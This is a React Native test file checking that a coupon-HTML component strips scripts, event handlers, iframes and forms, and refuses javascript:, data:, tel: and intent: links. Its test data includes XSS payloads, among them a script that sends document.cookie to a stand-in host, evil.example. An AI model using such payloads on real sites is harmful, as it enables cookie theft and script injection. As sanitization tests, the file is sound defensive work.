/*
 * Checks what BenefitHtml draws and which links it opens when a coupon text holds scripts, event
 * attributes, forms, unclosed tags or unusual link schemes. The first table compares the text on
 * screen with parts that must and must not appear. The second presses a link, then looks at the
 * recorded launcher and the debug log.
 */
import { fireEvent, screen } from '@testing-library/react-native';
import { renderScreen } from '#/app/widgets/testing/renderScreen';
import { BenefitHtml } from './BenefitHtml';

/**
 * The component is wrapped as a screen because renderScreen takes a map from routes to screens.
 * Its result is passed on so that tests can reach the launcher and the log.
 */
async function show(html: string) {
  const Screen = () => <BenefitHtml html={html} />;
  return renderScreen({ screens: { '/benefits': Screen } });
}

/**
 * The part of the rendered tree that matters here: an element with children, a piece of text, or
 * nothing.
 */
type Drawn = { children?: Drawn[] | null } | string | null;

/** Everything drawn as text, in order. */
function textOf(node: Drawn | Drawn[]): string {
  // An element without children ends here as well, through the `?? null` below. An element holding
  // 'a ' and a nested element holding 'b' gives 'a b'.
  if (node === null) return '';
  if (typeof node === 'string') return node;
  if (Array.isArray(node)) return node.map(textOf).join('');
  return textOf(node.children ?? null);
}
const shownText = () => textOf(screen.toJSON());

describe('a coupon text with hostile or broken HTML', () => {
  it.each([
    [
      'a script is dropped with its source, the text around it stays',
      '<p>Antes</p><script>fetch("https://evil.example/?c="+document.cookie)</script><p>Después</p>',
      ['Antes', 'Después'],
      ['fetch', 'cookie'],
    ],
    [
      'event attributes are only attributes',
      '<p onclick="alert(1)" onmouseover="alert(2)">Tocá <b onload="x()">acá</b><span onerror="alert(3)"> ya</span></p>',
      ['Tocá ', 'acá', ' ya'],
      ['alert'],
    ],
    [
      'styles, frames and forms are dropped',
      '<style>p{display:none}</style><iframe src="https://evil.example"></iframe><form><input value="clave"><button>Enviar</button></form><p>Visible</p>',
      ['Visible'],
      ['display', 'clave', 'Enviar'],
    ],
    [
      'broken markup keeps its text',
      '<div><p>Sin cerrar <b>negrita <i>itálica</div></p></b><p>Otro &amp; más &lt;b&gt;',
      ['Sin cerrar ', 'negrita ', 'itálica', 'Otro & más <b>'],
      [],
    ],
    ['plain text is text', 'Sólo texto, sin etiquetas', ['Sólo texto, sin etiquetas'], []],
  ])('%s', async (_name, html, shown, hidden) => {
    await show(html);
    const text = shownText();
    // Each part is looked for on its own, so neither the order nor the text between parts is
    // tested.
    for (const part of shown) expect(text).toContain(part);
    for (const part of hidden) expect(text).not.toContain(part);
  });

  it.each([
    ['javascript:alert(document.cookie)', null, 'javascript'],
    ['JAVASCRIPT:alert(1)', null, 'javascript'],
    ['data:text/html,<script>alert(1)</script>', null, 'data'],
    ['tel:08001234', null, 'tel'],
    ['intent://scan#Intent;end', null, 'intent'],
    ['https://comercios.kuvaro.example/1', 'https://comercios.kuvaro.example/1', null],
  ])('a link to %j opens %j outside', async (href, opened, refusedScheme) => {
    // The href goes into a double-quoted attribute, so a new row must not contain a double quote.
    const { opened: launcher, debugLog } = await show(
      `<p>Mirá <a href="${href}" onclick="alert(1)">el sitio</a></p>`,
    );
    await fireEvent.press(screen.getByText('el sitio'));
    // The whole list is compared: a refused link must open nothing, and an accepted one exactly
    // its own address, once.
    expect(launcher.opened).toEqual(opened === null ? [] : [opened]);
    expect(launcher.asked).toEqual([]);
    if (refusedScheme !== null) {
      // The scheme is logged in lower case, even for 'JAVASCRIPT:alert(1)', and the rest of the
      // address is left out.
      expect(debugLog.lines).toEqual([`Url refused: a link with the scheme "${refusedScheme}"`]);
    }
  });
});
